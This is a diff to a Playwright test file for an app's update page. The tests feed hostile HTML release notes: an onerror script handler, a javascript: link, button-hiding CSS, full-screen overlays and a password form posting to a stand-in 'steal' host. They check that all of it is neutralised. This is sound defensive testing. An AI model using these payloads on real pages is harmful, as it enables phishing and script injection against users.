@@ -2,7 +2,8 @@ import { test, expect, pageStack, preStore, stored, topPage, API } from './fixtu
 
 const LOGIN = '/pages/login_page/login_page'
 const UPDATE = '/pages/app_update_page/app_update_page'
-const NOTES = '<p>修复：第1&2关 <b>#3号</b>题，提速 50%</p><br>更多<img src="x" onerror="window.__pwned=1">'
+// the picture comes from the app's own server, so it stays, without its handler
+const NOTES = `<p>修复：第1&2关 <b>#3号</b>题，提速 50%</p><br>更多<img src="${API}/files/none.png" onerror="window.__pwned=1">`
 
 test('the version check sends the installed version; the same version opens nothing', async ({ page, standIn }) => {
   await page.goto('/')
@@ -70,4 +71,56 @@ test('a 22018 reply forgets the login and relaunches the login page', async ({ p
   expect(await stored(page, 'app_select_subject_1')).toEqual({ id: 135, category_text: '一年级上册' })
   expect(await stored(page, 'app_select_subject_2')).toEqual({ id: 140 })
   expect(await stored(page, 'app_select_subject_module')).toBe(2)
+})
+
+test('hostile release notes cannot hide, cover, phish or take away the update page', async ({ page, standIn, context }) => {
+  const hostile = [
+    '<style>.update-page__btn{display:none!important}</style>',
+    '<link rel="stylesheet" href="https://elsewhere.example/x.css">',
+    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">覆盖</div>',
+    '<div class="van-overlay" style="z-index:99999">遮罩</div>',
+    '<form action="https://elsewhere.example/steal"><input type="password" name="pwd"><button>确认</button></form>',
+    '<img src="http://elsewhere.example/track.png">',
+    '<a href="https://example.org/help">帮助</a> <a href="javascript:window.__pwned=1">点我</a>',
+  ].join('')
+  await standIn.state({ app_versions: [{ id: 2, version: '1.0.1', description: hostile, package: `${API}/files/q.apk`, is_force: 0 }] })
+  const outside: string[] = []
+  await context.route(/elsewhere\.example|example\.org/, (route) => {
+    outside.push(route.request().url())
+    return route.abort()
+  })
+  await page.goto('/')
+  await expect.poll(() => pageStack(page)).toEqual([LOGIN, UPDATE])
+  const top = topPage(page)
+  const notes = top.locator('[data-test="update-notes"]')
+  await expect(notes).toContainText('帮助')
+  await expect(notes.locator('form, input, style, link, img')).toHaveCount(0)
+
+  // the page's own buttons are the topmost element at their centres
+  for (const sel of ['[data-test="update-install"]', '[data-test="update-later"]']) {
+    const btn = top.locator(sel)
+    await expect(btn).toBeVisible()
+    const hit = await btn.evaluate((el) => {
+      const r = el.getBoundingClientRect()
+      const at = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
+      return !!at && (at === el || el.contains(at))
+    })
+    expect(hit, sel).toBe(true)
+  }
+
+  // a link opens a window of its own and leaves the app where it was
+  const link = notes.getByText('帮助')
+  await expect(link).toHaveAttribute('target', '_blank')
+  await expect(link).toHaveAttribute('rel', 'noopener noreferrer')
+  const popup = context.waitForEvent('page')
+  await link.click()
+  await popup
+  await notes.getByText('点我').click()
+  expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
+  expect(page.url()).not.toContain('example')
+  // nothing was fetched from elsewhere while the notes showed
+  expect(outside.filter((u) => !u.includes('example.org/help'))).toEqual([])
+
+  await top.getByText('暂不更新').click()
+  await expect.poll(() => pageStack(page)).toEqual([LOGIN])
 })
